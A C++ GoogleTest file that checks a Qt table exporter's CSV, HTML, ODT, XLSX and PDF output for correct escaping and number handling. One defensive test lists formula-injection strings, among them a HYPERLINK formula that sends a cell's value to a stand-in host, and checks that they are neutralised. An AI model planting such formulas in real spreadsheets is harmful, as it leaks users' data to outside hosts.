/*
 * Writes a small table as CSV, HTML, flat ODT, workbook and PDF and checks what comes out: the CSV
 * byte for byte, the HTML by fragments, the ODT through an XML reader, the workbook through the
 * product's own reader and a test reader, the PDF through its extracted text. Most expectations
 * spell out values from sample(), so a change there has to be carried through the tests that use
 * it.
 */
#include "document_text.h"
#include "qt_printers.h"
#include "xlsx_test_reader.h"

#include "platform/html_printing.h"
#include "platform/spreadsheet_reader.h"
#include "platform/table_export.h"
#include "util/errors.h"

#include <QFile>
#include <QTemporaryDir>
#include <QXmlStreamReader>
#include <gtest/gtest.h>

namespace zelvio::platform {
namespace {

// The title has angle brackets, one product name a semicolon and quotes, the other an ampersand,
// so a writer that skips its escaping fails a test. A cell's second member is the number behind
// the shown text; nullopt leaves the cell a plain text.
ExportTable sample()
{
    ExportTable t;
    t.title = QStringLiteral("Envanter Listesi <Mayıs>");
    t.headers = {QStringLiteral("BARKOD NO"), QStringLiteral("ÜRÜN ADI"), QStringLiteral("FARK TUTAR")};
    t.rightAligned = {false, false, true};
    t.rows.push_back({{QStringLiteral("869"), std::nullopt, 0},
                      {QStringLiteral("Çay; \"Filiz\""), std::nullopt, 0},
                      {QStringLiteral("-1.234,50"), -1234.5, 2}});
    t.rows.push_back({{QStringLiteral("870"), std::nullopt, 0}, {QStringLiteral("Şeker & Un"), std::nullopt, 0}, {QStringLiteral("0,00"), 0.0, 2}});
    return t;
}

// A file that can't be opened gives empty bytes, so the caller's comparison fails rather than the
// read.
QByteArray contentOf(const QString &path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// GoogleTest builds a new fixture for each test, so a name such as l.xlsx can be used again: the
// folder starts empty and QTemporaryDir removes it afterwards.
class TableExport : public ::testing::Test {
protected:
    QTemporaryDir dir;
    QString file(const char *name) const { return dir.filePath(QString::fromLatin1(name)); }
};

TEST_F(TableExport, CsvIsSemicolonSeparatedUtf8WithMarkAndQuotesWhatNeedsIt)
{
    writeCsv(file("l.csv"), sample());
    // The title has no place in the CSV. A field with a semicolon or a quote is wrapped and its
    // inner quotes are doubled, so the tea's name ends in three quotes: two for the inner one and
    // one that closes the field.
    EXPECT_EQ(contentOf(file("l.csv")),
              QByteArray("\xEF\xBB\xBF") + QStringLiteral("BARKOD NO;ÜRÜN ADI;FARK TUTAR\r\n"
                                                          "869;\"Çay; \"\"Filiz\"\"\";-1.234,50\r\n"
                                                          "870;Şeker & Un;0,00\r\n")
                                               .toUtf8());
}

TEST_F(TableExport, HtmlHasTheTitleAndTheTableEscaped)
{
    writeHtml(file("l.html"), sample());
    const QString html = QString::fromUtf8(contentOf(file("l.html")));
    EXPECT_TRUE(html.contains(QStringLiteral("<h2>Envanter Listesi &lt;Mayıs&gt;</h2>"))) << html.toStdString();
    EXPECT_TRUE(html.contains(QStringLiteral("<td>Şeker &amp; Un</td>"))) << html.toStdString();
    EXPECT_TRUE(html.contains(QStringLiteral("<td class=\"r\" align=\"right\">-1.234,50</td>"))) << html.toStdString();
}

TEST_F(TableExport, FlatOdtIsWellFormedWithTitleAndOneCellPerValue)
{
    writeFlatOdt(file("l.fodt"), sample());
    QXmlStreamReader xml(contentOf(file("l.fodt")));
    QStringList paragraphs;
    int cells = 0;
    while (!xml.atEnd()) {
        xml.readNext();
        // name() leaves out the namespace prefix, so the comparison is with the local part alone.
        if (xml.isStartElement() && xml.name() == QLatin1String("table-cell"))
            ++cells;
        // readElementText() moves the reader to the paragraph's end tag and raises an error on a
        // child element, which the hasError() check below would report.
        if (xml.isStartElement() && xml.name() == QLatin1String("p"))
            paragraphs << xml.readElementText();
    }
    ASSERT_FALSE(xml.hasError()) << xml.errorString().toStdString();
    // Three columns by one header row and two data rows; the title is a paragraph outside the
    // cells.
    EXPECT_EQ(cells, 9);
    EXPECT_EQ(paragraphs.value(0), QStringLiteral("Envanter Listesi <Mayıs>"));
    EXPECT_TRUE(paragraphs.contains(QStringLiteral("Çay; \"Filiz\"")));
}

TEST_F(TableExport, XlsxKeepsNumbersAsNumbersAndReadsBack)
{
    writeXlsx(file("l.xlsx"), sample());
    const SheetCells cells = readFirstSheet(file("l.xlsx"));
    ASSERT_EQ(cells.rowCount(), 3);
    EXPECT_EQ(cells.rowTexts(0), (QStringList{"BARKOD NO", "ÜRÜN ADI", "FARK TUTAR"}));
    // A number comes back in general form; the shown text "-1.234,50" would have come back as it is.
    EXPECT_EQ(cells.rowTexts(1), (QStringList{"869", "Çay; \"Filiz\"", "-1234,5"}));
    EXPECT_EQ(cells.rowTexts(2), (QStringList{"870", "Şeker & Un", "0"}));
    EXPECT_FALSE(QFile::exists(file("l.xlsx") + QStringLiteral(".yaziliyor")));
}

// Texts a spreadsheet program would run as formulas: what goes out must come back in it as the same
// text, never as something it computes.
TEST_F(TableExport, TextsThatLookLikeFormulasStayTexts)
{
    const QStringList risky{QStringLiteral("=HYPERLINK(\"http://x.invalid/?\"&A1;\"Tıkla\")"), QStringLiteral("+90 212"),
                            QStringLiteral("-2+3"), QStringLiteral("@SUM(A1)"), QStringLiteral("\tsekme"),
                            QStringLiteral("\rsatır"), QStringLiteral("a=b")};
    ExportTable t;
    t.headers = {QStringLiteral("=AD"), QStringLiteral("TUTAR")};
    // The second column carries a real number: its leading minus must stay bare in the CSV, while
    // the text "-2+3" gets an apostrophe.
    for (const QString &text : risky)
        t.rows.push_back({{text, std::nullopt, 0}, {QStringLiteral("-5,00"), -5.0, 2}});

    writeCsv(file("f.csv"), t);
    // The apostrophe is put in before the quoting, so it stands inside the quotes. The header is
    // treated like the cells, and "a=b" stays as it is because its sign is not at the start.
    const QString expected = QStringLiteral("'=AD;TUTAR\r\n"
                                      "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1;\"\"Tıkla\"\")\";-5,00\r\n"
                                      "'+90 212;-5,00\r\n"
                                      "'-2+3;-5,00\r\n"
                                      "'@SUM(A1);-5,00\r\n"
                                      "'\tsekme;-5,00\r\n"
                                      "\"'\rsatır\";-5,00\r\n" // a carriage return is quoted as any line break
                                      "a=b;-5,00\r\n");
    EXPECT_EQ(contentOf(file("f.csv")), QByteArray("\xEF\xBB\xBF") + expected.toUtf8());

    // The workbook holds them as string cells, as written, and the number as a number.
    writeXlsx(file("f.xlsx"), t);
    // This reader also gives a cell's stored type. Its rows count from 1 with the header first, so
    // risky[0] is in row 2, while its columns count from 0.
    const test::XlsxSheet sheet = test::readFirstSheet(file("f.xlsx"));
    ASSERT_TRUE(sheet.error.isEmpty()) << sheet.error.toStdString();
    EXPECT_EQ(sheet.rows.value(1).value(0).value, QStringLiteral("=AD"));
    EXPECT_EQ(sheet.rows.value(1).value(0).type, QStringLiteral("s"));
    for (int i = 0; i < risky.size(); ++i) {
        const test::XlsxCell cell = sheet.rows.value(i + 2).value(0);
        // The writer stores a carriage return as the format's escape "_x000D_", which spreadsheet
        // programs turn back into the character; this reader shows the escape as it is.
        EXPECT_EQ(cell.value, QString(risky[i]).replace(QLatin1Char('\r'), QStringLiteral("_x000D_"))) << i;
        EXPECT_EQ(cell.type, QStringLiteral("s")) << i;
        EXPECT_EQ(sheet.rows.value(i + 2).value(1).value, QStringLiteral("-5")) << i;
    }
}

TEST_F(TableExport, AFolderThatCannotBeWrittenIsAFileError)
{
    // The subfolder is not created, so the writers have nowhere to put their file and must report
    // that by throwing.
    const QString missing = dir.filePath(QStringLiteral("yok/l"));
    EXPECT_THROW(writeCsv(missing + QStringLiteral(".csv"), sample()), util::FileError);
    EXPECT_THROW(writeHtml(missing + QStringLiteral(".html"), sample()), util::FileError);
    EXPECT_THROW(writeFlatOdt(missing + QStringLiteral(".fodt"), sample()), util::FileError);
    EXPECT_THROW(writeXlsx(missing + QStringLiteral(".xlsx"), sample()), util::FileError);
}

TEST_F(TableExport, ThePrintedDocumentCarriesTheTitleAndTheLines)
{
    REQUIRE_TOOL("pdftotext");
    writeHtmlPdf(file("l.pdf"), QStringLiteral("Envanter Listesi"), toHtml(sample()));
    // The text is taken from the finished page, so a bare ampersand shows that the entity written
    // by toHtml() was turned back into its character.
    const QString text = test::pdfText(file("l.pdf"), test::PdfLayout::Flowing);
    EXPECT_TRUE(text.contains(QStringLiteral("Envanter Listesi"))) << text.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral("Şeker & Un"))) << text.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral("-1.234,50"))) << text.toStdString();
}

} // namespace
} // namespace zelvio::platform
